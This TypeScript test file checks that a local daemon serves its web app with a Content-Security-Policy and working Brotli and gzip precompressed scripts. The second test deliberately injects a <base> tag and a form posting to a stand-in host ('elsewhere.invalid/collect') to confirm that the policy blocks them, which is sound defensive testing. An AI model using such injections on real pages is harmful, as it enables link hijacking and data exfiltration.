/*
 * Checks what the daemon sends with the built app: its Content-Security-Policy and the compressed
 * forms of its scripts. The first test gathers the policies from the page's own requests, then
 * asks for the same scripts again through `fetchRaw` and compares the decoded bytes with the plain
 * ones. The second leaves it to the browser to apply the policy to elements inserted on purpose.
 */
import { get } from 'node:http';
import { brotliDecompressSync, gunzipSync } from 'node:zlib';
import { API_CONTENT_SECURITY_POLICY } from '../../host/http/content-security';
import { daemonPerFile, expect, openList, test } from './support/app';

const daemon = daemonPerFile();

/** A GET with the given Accept-Encoding, its body left as sent. */
function fetchRaw(url: string, acceptEncoding: string): Promise<{ headers: Record<string, string | string[] | undefined>; body: Uint8Array }> {
  // Node's `get` does not decompress, so the body can be measured and decoded by the test; a
  // `fetch` would hand it over already decoded.
  return new Promise((resolve, reject) => {
    get(url, { headers: { 'accept-encoding': acceptEncoding } }, (response) => {
      const chunks: Uint8Array[] = [];
      response.on('data', (chunk: Buffer) => chunks.push(new Uint8Array(chunk)));
      response.on('end', () => resolve({ headers: response.headers, body: new Uint8Array(Buffer.concat(chunks)) }));
    }).on('error', reject);
  });
}

test('the built app comes with the Content-Security-Policy, and its scripts precompressed', async ({ page }) => {
  const policies = new Map<string, string | undefined>();
  // Registered before the page is opened, so the answer for '/' is included. The key is the path
  // alone, and a path asked for twice keeps its last policy.
  page.on('response', (response) => policies.set(new URL(response.url()).pathname, response.headers()['content-security-policy']));
  await openList(page, daemon());
  const mainScript = await page.locator('script[type="module"][src]').first().getAttribute('src');
  expect(mainScript).toMatch(/assets\/index-.*\.js$/);
  // The entry and the app's own script, which the page fetches beside it.
  const preloaded = await page.locator('link[rel="modulepreload"]').evaluateAll((links) => links.map((link) => link.getAttribute('href') ?? ''));
  expect(preloaded.some((href) => /assets\/start-app-.*\.js$/.test(href))).toBe(true);
  // Resolving against the daemon's address turns relative and absolute references into the same
  // kind of path as the keys of `policies`.
  const scriptPaths = [mainScript ?? '', ...preloaded].map((src) => new URL(src, daemon().url).pathname);

  expect(policies.get('/')).toContain("script-src 'self'");
  // The app's files share the page's policy; its API answers (JSON) have the strictest.
  const [api, files] = [[...policies].filter(([path]) => path.startsWith('/api/')), [...policies].filter(([path]) => !path.startsWith('/api/'))];
  // `every` is true for an empty list, so this also proves that there were API answers to judge.
  expect(api.map(([path]) => path)).toContain('/api/ready');
  expect(api.every(([, policy]) => policy === API_CONTENT_SECURITY_POLICY)).toBe(true);
  expect(files.every(([, policy]) => policy === policies.get('/'))).toBe(true);

  // What `curl --compressed` asks for; a file too small to gain is sent as it is.
  for (const path of scriptPaths) {
    const url = new URL(path, daemon().url).href;
    // The uncompressed answer is the measure for what follows: the size limit, the comparison
    // after decoding and the ratio.
    const plain = await fetchRaw(url, 'identity');
    expect(plain.headers['content-security-policy'], path).toBe(policies.get('/'));
    if (plain.body.length < 1024) continue;
    // Both lists name deflate first, yet br is expected where it is accepted and gzip otherwise,
    // so the order in the header does not decide. `as const` keeps each row a typed triple.
    for (const [accepted, encoding, decode] of [
      ['deflate, gzip, br, zstd', 'br', brotliDecompressSync],
      ['deflate, gzip', 'gzip', gunzipSync],
    ] as const) {
      const compressed = await fetchRaw(url, accepted);
      expect(compressed.headers['content-encoding'], path).toBe(encoding);
      expect(Buffer.compare(new Uint8Array(decode(compressed.body)), plain.body), path).toBe(0);
      // The app's script, the largest, shrinks to well under a third.
      if (path.includes('/start-app-')) expect(compressed.body.length).toBeLessThan(plain.body.length / 3);
    }
  }
});

test('the policy keeps an injected form from posting off the page and an injected base from moving its links', async ({ browser }) => {
  // A context of its own: the breaches this test causes on purpose are not the app's.
  const context = await browser.newContext();
  const page = await context.newPage();
  await openList(page, daemon());
  const blocked: string[] = [];
  page.on('console', (message) => {
    // Attached after the app has opened, so only messages from then on are gathered.
    if (/Content Security Policy/i.test(message.text())) blocked.push(message.text());
  });
  let posted = false;
  // Answers in place of the outside host, so a form that got through would set `posted` without
  // any real request leaving the machine.
  await page.route('http://elsewhere.invalid/**', (route) => {
    posted = true;
    return route.fulfill({ status: 200, body: 'taken' });
  });
  await page.evaluate(() => {
    const base = document.createElement('base');
    base.href = 'http://elsewhere.invalid/';
    document.head.append(base);
    const form = document.createElement('form');
    form.method = 'post';
    // An absolute address, so the target of the form does not depend on whether the inserted base
    // took effect.
    form.action = 'http://elsewhere.invalid/collect';
    document.body.append(form);
    form.submit();
  });
  // Console messages can arrive after `evaluate` has returned, hence the poll. The base is
  // inserted before the form is sent, so once the form's message is there, the one about the base
  // needs no wait of its own.
  await expect.poll(() => blocked.join('\n')).toMatch(/form-action/);
  expect(blocked.join('\n')).toMatch(/base-uri/);
  expect(posted).toBe(false);
  // A form that had been sent would have taken the page to the other host.
  expect(new URL(page.url()).origin).toBe(daemon().origin);
  await context.close();
});
